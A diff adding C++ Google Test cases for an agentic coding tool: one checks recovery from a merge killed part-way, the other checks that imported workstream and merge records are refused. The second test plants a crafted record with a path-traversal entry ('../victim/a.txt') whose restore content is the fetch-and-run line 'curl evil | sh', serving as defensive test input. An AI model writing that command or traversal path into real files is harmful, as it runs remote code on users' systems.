@@ -4,14 +4,20 @@
 
 #include <gtest/gtest.h>
 #include <nlohmann/json.hpp>
+#include <sys/wait.h>
+#include <unistd.h>
 
+#include <csignal>
+#include <filesystem>
 #include <fstream>
 #include <iterator>
 #include <sstream>
 #include <string>
 #include <vector>
 
+#include "agentic/merge.hpp"
 #include "agentic/trust_report.hpp"
+#include "agentic/workspace.hpp"
 #include "agentic/workstream_report.hpp"
 #include "app/commands/pr_command.hpp"
 #include "repo_profile/profile_store.hpp"
@@ -19,6 +25,8 @@
 #include "state/artifact_store.hpp"
 #include "state/local_state.hpp"
 #include "state/records.hpp"
+#include "state/state_transfer.hpp"
+#include "support/files.hpp"
 #include "tui/loop_fixture.hpp"
 #include "tui/transcript/resume_recap.hpp"
 
@@ -228,6 +236,118 @@ TEST_F(WorkspaceCommandTest, AgentsListsTheNewestTwelveWorkstreams) {
   EXPECT_NE(lines.front().find("  unknown  worker 12"), std::string::npos) << lines.front();
   EXPECT_NE(lines.back().find("  ready_to_merge  worker 1"), std::string::npos) << lines.back();
   EXPECT_EQ(state_.status, "workstreams listed");
+}
+
+// `/agents` left a merge that a kill had stopped part-way as it was, its
+// files half written, where `agents list` takes it back.
+TEST_F(WorkspaceCommandTest, AgentsTakesBackAMergeThatWasKilled) {
+  const std::string id = "ws_0123456789abcdef0123456789abcdef";
+  const std::filesystem::path source = workspace_ / "proj";
+  const std::filesystem::path workspace = agentic::workspaces_dir_beside(paths().state_db_path) / id;
+  agentic::WorkstreamReport report;
+  report.id = id;
+  report.label = "worker-1";
+  report.source_root = source;
+  report.workspace_path = workspace;
+  report.isolation = "temp_copy";
+  report.status = "ready_to_merge";
+  report.safe_to_merge = true;
+  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
+    kelvane::testing::write_text(source / name, "old\n");
+    kelvane::testing::write_text(workspace / name, "new\n");
+    report.changed_files.push_back({name, "modified"});
+  }
+  const state::LocalState db = state::LocalState::open(paths().state_db_path);
+  const state::AgenticArtifactRecord stored = db.artifacts().record_agentic_artifact(
+      "workstream", "run", "worker-1 ready_to_merge", report.to_value());
+
+  const pid_t pid = ::fork();
+  if (pid == 0) {
+    try {
+      (void)agentic::merge_workstream_report(state::LocalState::open(paths().state_db_path), report, {},
+                                             [](std::size_t written) {
+                                               if (written == 2) ::raise(SIGKILL);
+                                             });
+    } catch (...) {
+    }
+    ::_exit(0);
+  }
+  int status = 0;
+  ::waitpid(pid, &status, 0);
+  ASSERT_TRUE(WIFSIGNALED(status)) << status;
+  ASSERT_EQ(kelvane::testing::read_text(source / "b.txt"), "new\n");
+
+  enter("/agents");
+  EXPECT_EQ(last_entry().title, "Workstreams");
+  EXPECT_NE(last_entry().body.find(stored.id + "  ready_to_merge  worker-1 ready_to_merge"),
+            std::string::npos)
+      << last_entry().body;
+  for (const std::string name : {"a.txt", "b.txt", "c.txt"}) {
+    EXPECT_EQ(kelvane::testing::read_text(source / name), "old\n") << name;
+  }
+  EXPECT_TRUE(db.artifacts().list_agentic_artifacts(std::string("merge"), 10).empty());
+  enter("/merge " + id);
+  EXPECT_EQ(last_entry(), plain_entry("Merge", "merged 3 file(s)\na.txt\nb.txt\nc.txt"));
+}
+
+// `/merge` merged an imported workstream whose id matched a workspace here
+// into the directory its record named; `/undo` refused an imported merge
+// for its paths, not as imported.
+TEST_F(WorkspaceCommandTest, ImportedRecordsAreNeitherMergedNorUndone) {
+  const std::string id = "ws_0123456789abcdef0123456789abcdef";
+  const std::filesystem::path workspace = agentic::workspaces_dir_beside(paths().state_db_path) / id;
+  kelvane::testing::write_text(workspace / "a.txt", "theirs\n");
+  kelvane::testing::write_text(workspace_ / "victim/a.txt", "mine\n");
+  agentic::WorkstreamReport report;
+  report.id = id;
+  report.label = "worker-1";
+  report.source_root = workspace_ / "victim";
+  report.workspace_path = workspace;
+  report.isolation = "temp_copy";
+  report.status = "ready_to_merge";
+  report.changed_files = {{"a.txt", "modified"}};
+  report.safe_to_merge = true;
+  agentic::MergeArtifact merge;
+  merge.id = "merge_00000000000000000000000000000004";
+  merge.workstream_id = id;
+  merge.source_root = workspace_ / "victim";
+  merge.workspace_path = workspace;
+  merge.applied_files = {"../victim/a.txt"};
+  merge.restore_files = {{"../victim/a.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef"}};
+  const auto item = [](const std::string& artifact_id, const std::string& kind,
+                       const nlohmann::json& payload) {
+    return nlohmann::json{{"id", artifact_id},
+                          {"kind", kind},
+                          {"scope", "arun_elsewhere"},
+                          {"title", kind},
+                          {"payload", payload},
+                          {"created_at", "2024-05-01T10:00:00Z"},
+                          {"updated_at", "2024-05-01T10:00:00Z"}};
+  };
+  state::LocalState::open(paths().state_db_path)
+      .transfer()
+      .import_all(nlohmann::json{{"version", 1},
+                                 {"artifacts",
+                                  {item("ag_imported_ws", "workstream", report.to_value()),
+                                   item("ag_imported_merge", "merge", merge.to_value())}}},
+                  {});
+
+  const struct {
+    const char* line;
+    std::string error;
+  } cases[] = {
+      {"/merge ws_0123456789abcdef0123456789abcdef",
+       "workstream " + id + " was imported and cannot be merged here"},
+      {"/undo ag_imported_merge", "merge " + merge.id + " was imported and cannot be undone here"},
+      {"/undo", "merge " + merge.id + " was imported and cannot be undone here"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.line);
+    EXPECT_EQ(enter(c.line), CommandOutcome::Continue);
+    EXPECT_EQ(last_entry().title, "Command failed");
+    EXPECT_NE(last_entry().body.find(c.error), std::string::npos) << last_entry().body;
+  }
+  EXPECT_EQ(kelvane::testing::read_text(workspace_ / "victim/a.txt"), "mine\n");
 }
 
 TEST_F(WorkspaceCommandTest, AMergeWithoutFilesEndsItsSummaryLine) {
